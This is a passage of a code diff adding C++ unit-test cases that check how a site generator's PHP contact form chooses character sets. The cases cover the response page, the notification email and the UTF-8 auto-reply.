+        {"header chosen by the host", "", "ISO-8859-1", "Shift_JIS", "\x93\x8C\x8B\x9E", "Shift_JIS"},
+        {"header that no mail may carry", "", "", "x/y", "x", "UTF-8"},
+    };
+    for (const Case& c : cases)
+    {
+        SCOPED_TRACE(c.what);
+        CHtmlGenerator g;
+        ServedFill(g);
+        g.m_mailCharset = c.acceptCharset;
+        g.m_characterSet = c.pageCharset;
+        g.m_mailMessage = "Sent from the site:";
+        g.m_successUrl.clear();
+        g.m_autoResponder = true;
+        g.m_autoResponderFrom = "noreply@example.com";
+        g.m_autoResponderSubject = "Thanks";
+        g.m_autoResponderMessage = wxString::FromUTF8("Gr\xC3\xBC\xC3\x9F");
+        m_server.Stop();
+        fs::remove_all(m_mails);
+        fs::create_directories(m_mails);
+        WritePage(g);
+        std::vector<std::string> settings;
+        if (c.defaultCharset)
+            settings.push_back(std::string("default_charset=") + c.defaultCharset);
+        ASSERT_TRUE(Start(std::string(), settings));
+        const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "a@example.org"}, {"name", c.posted}});
+        EXPECT_EQ(answer.status, 200) << answer.body;
+        EXPECT_NE(answer.headers.find(std::string("\r\nContent-Type: text/html; charset=") + c.expected + "\r\n"),
+                  std::string::npos)
+            << answer.headers;
+        EXPECT_EQ(answer.body.rfind(std::string("<!doctype html><html><head><meta charset=\"") + c.expected + "\">", 0),
+                  0u)
+            << answer.body;
+        const std::vector<ServedMail> mails = Mails();
+        ASSERT_EQ(mails.size(), 2u);
+        EXPECT_NE(mails[0].body.find(std::string("Content-Type: text/plain; charset=") + c.expected + "\n"),
+                  std::string::npos)
+            << mails[0].body;
+        EXPECT_NE(mails[0].body.find("Name : " + c.posted + "\n"), std::string::npos) << mails[0].body;
+        EXPECT_EQ(mails[1].Get("Content-Type"), "text/plain; charset=UTF-8");
+        EXPECT_EQ(mails[1].body, "Gr\xC3\xBC\xC3\x9F\n");
+    }
     EXPECT_EQ(PhpProblems(), "");
 }
